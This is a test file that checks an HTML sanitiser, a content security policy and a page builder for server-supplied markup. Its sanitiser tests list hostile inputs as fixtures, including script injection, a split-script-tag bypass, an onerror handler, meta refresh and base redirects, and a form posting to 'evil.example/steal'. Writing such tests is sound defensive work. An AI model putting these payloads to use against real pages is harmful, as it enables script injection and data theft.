/*
 * Checks the three exports that turn server HTML into a page: the clean-up of the markup, the
 * content policy and the assembled document. The clean-up tests feed in hostile markup and look
 * for what must be gone, then feed in ordinary markup and look for what must stay. The policy
 * tests compare development and release builds, and the last ones read the finished page as text.
 */
import { AppTheme } from '@/app_theme/AppTheme';
import { defuseHtml, htmlDocument, htmlPolicy } from '@/components/htmlDocument';

describe('nothing in server HTML can navigate, submit or run', () => {
  // Removed elements are matched by tag name or address. Renamed attributes are matched with the
  // space, slash or quote before them, because " href=" becomes " data-off-href=" and the address
  // itself stays in the text. The split script tag needs repeated passes: the first removes the
  // inner pair and joins the halves into a whole script element, the second removes that.
  test.each([
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', /refresh|evil/i],
    ['a meta refresh in upper case, unquoted', '<META HTTP-EQUIV=Refresh CONTENT="0; URL=https://evil.example">', /refresh|evil/i],
    ['a base address', '<base href="https://evil.example/">', /<base|evil/i],
    ['a form', '<form action="https://evil.example/steal" method="post"><input name="x"><button>去</button></form>', /<form|\saction\s*=/i],
    ['a button with its own target', '<button formaction="https://evil.example/">去</button>', /\sformaction\s*=/i],
    ['a script', '<p>a</p><script>location="https://evil.example"</script>', /<script|evil/i],
    ['an unclosed script', '<p>a</p><script>location="https://evil.example"', /<script|evil/i],
    ['a split script tag', '<scr<script></script>ipt>alert(1)</script>', /<script/i],
    ['a nested frame', '<iframe src="https://evil.example/"></iframe>', /<iframe|evil/i],
    ['a plugin', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y">', /<object|<embed/i],
    ['a link', '<a href="https://evil.example/">点我</a>', /\shref\s*=/i],
    ['a link without a space before href', '<a/href="https://evil.example/">点我</a>', /\/href\s*=/i],
    ['a link right after a quote', '<a title="t"href="https://evil.example/">点我</a>', /"href\s*=/i],
    ['a new-window link', '<a target="_top" href="#">点我</a>', /\starget\s*=|\shref\s*=/i],
    ['an svg link', '<svg><a xlink:href="https://evil.example/"><text>x</text></a></svg>', /\sxlink:href\s*=/i],
    ['an image map area', '<map><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>', /\shref\s*=/i],
    ['an event handler', '<img src="x.png" onerror="location=1">', /\sonerror\s*=/i],
  ])('%s', (_name, hostile, forbidden) => {
    const out = defuseHtml(hostile);
    expect(out).not.toMatch(forbidden);
  });

  test('text, pictures and styling stay', () => {
    // The link's address is left out of the expectations because its href is renamed; src and
    // style are not on the list of renamed attributes.
    const html = '<h2>标题</h2><p style="color:red">正文 <b>加粗</b></p><img src="https://cdn.example/a.png" alt="图"><a href="x">链接文字</a>';
    const out = defuseHtml(html);
    expect(out).toContain('<h2>标题</h2>');
    expect(out).toContain('<p style="color:red">正文 <b>加粗</b></p>');
    expect(out).toContain('<img src="https://cdn.example/a.png" alt="图">');
    expect(out).toContain('链接文字');
  });

  test('a form keeps its text though it can no longer be sent', () => {
    // Exact equality shows that only the form's own tags go, unlike a script, which is removed
    // together with its content.
    expect(defuseHtml('<form action="/x"><p>押金规则</p></form>')).toBe('<p>押金规则</p>');
  });
});

describe('the page policy', () => {
  test.each([
    "script-src 'none'",
    "form-action 'none'",
    "base-uri 'none'",
    "frame-src 'none'",
    "object-src 'none'",
    "default-src 'none'",
  ])('forbids %p', (rule) => {
    // Both builds are checked because only the picture and media sources may differ between them.
    expect(htmlPolicy(true)).toContain(rule);
    expect(htmlPolicy(false)).toContain(rule);
  });

  test.each([
    // [development build, takes plain-http pictures]
    [true, true],
    [false, false],
  ])('development build %p: plain-http pictures %p', (isDev, http) => {
    for (const name of ['img-src', 'media-src']) {
      // The trailing space makes the whole directive name match. In a development build the media
      // rule found is "media-src https: http:", in a release build "media-src https:".
      const rule = htmlPolicy(isDev).split('; ').find((r) => r.startsWith(`${name} `));
      expect(rule).toContain('https:');
      expect(rule?.split(' ').includes('http:')).toBe(http);
    }
  });

  test('the policy comes first in the page, before anything of the content', () => {
    // The content brings a looser policy of its own. Its meta tag is stripped, so the single match
    // counted below is the page's own policy, ahead of the body.
    const page = htmlDocument('<meta http-equiv="Content-Security-Policy" content="default-src *"><p>x</p>');
    expect(page.indexOf('Content-Security-Policy')).toBeLessThan(page.indexOf('<body>'));
    expect(page.match(/Content-Security-Policy/g)).toHaveLength(1);
  });
});

// Size and colour are read from the theme, so a theme change does not break this test. The margins
// and picture rules are matched literally, so even an added space in the stylesheet would.
test('the page carries the app look: font size, text colour, margins, pictures no wider than the page', () => {
  const page = htmlDocument('<p>x</p>');
  expect(page).toContain(`font-size:${AppTheme.text.body}px`);
  expect(page).toContain(`color:${AppTheme.colors.text}`);
  expect(page).toMatch(/body\{margin:0;padding:12px 15px/);
  expect(page).toMatch(/img,video\{max-width:100%!important;height:auto!important\}/);
  expect(page).toContain('"PingFang SC"');
});
